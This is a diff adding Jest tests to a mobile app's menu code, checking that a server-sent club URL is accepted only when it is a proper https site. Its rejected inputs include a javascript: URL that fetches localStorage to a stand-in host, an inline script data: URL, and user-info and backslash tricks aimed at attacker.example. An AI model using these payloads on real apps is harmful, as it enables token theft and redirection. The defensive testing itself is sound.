@@ -42,6 +42,50 @@ describe('the mobile menu', () => {
     expect(store.getState().Routes.CLUB_URL).toBe('');
   });
 
+  // Club pages load from the club site and its host receives the page token.
+  describe('a club site the app cannot take keeps the one held', () => {
+    const answer = (clubUrl: unknown) =>
+      world.overrides.push({
+        method: 'GET',
+        path: '/Club/v1/MobileMenu',
+        body: { menu: [{ id: 1, name: 'Golf', moduleName: 'WebView', webViewPath: 'pageid=9' }], quickActions: [], reservationActions: [], clubUrl },
+      });
+
+    it.each([
+      ['a script', 'javascript:fetch("//x.example/"+localStorage.root)//'],
+      ['a plain http site', 'http://larkmoor.example'],
+      ['an inline page', 'data:text/html,<script>alert(1)</script>'],
+      ['a file of the phone', 'file:///sdcard/club'],
+      ['a user part before another host', 'https://larkmoor.example@attacker.example'],
+      ['a user part before the club host', 'https://attacker.example@larkmoor.example'],
+      ['a backslash', 'https://larkmoor.example\\.attacker.example'],
+      ['no host', 'https:///default.aspx'],
+      ['a stand-in with a user part', `http://x@${new URL(SITE).host}`],
+      ['another local port', 'http://127.0.0.1:9'],
+      ['an empty text', ''],
+      ['null', null],
+      ['a number', 42],
+    ])('%s', async (_label, clubUrl) => {
+      const { store } = await signedInStore('amelia', { clubUrl: 'https://old.example' });
+      answer(clubUrl);
+      await store.dispatch(GetAppMenuItems());
+      expect(store.getState().Routes.CLUB_URL).toBe('https://old.example');
+      // The rest of the menu is taken as usual.
+      expect(store.getState().AppSettings.MenuItems?.map((i) => i.name)).toEqual(['Golf']);
+    });
+
+    it.each([
+      ['an https site', 'https://larkmoor.example'],
+      ['an https site with a port and a path', 'https://larkmoor.example:8443/club'],
+      ['the stand-in club site, in a build made for the stand-ins', SITE],
+    ])('%s is taken', async (_label, clubUrl) => {
+      const { store } = await signedInStore('amelia', { clubUrl: 'https://old.example' });
+      answer(clubUrl);
+      await store.dispatch(GetAppMenuItems());
+      expect(store.getState().Routes.CLUB_URL).toBe(clubUrl);
+    });
+  });
+
   it("saves a quick action's place without a token refresh; the app's lists change at the next load", async () => {
     const { store } = await signedInStore();
     const { Auth } = store.getState();
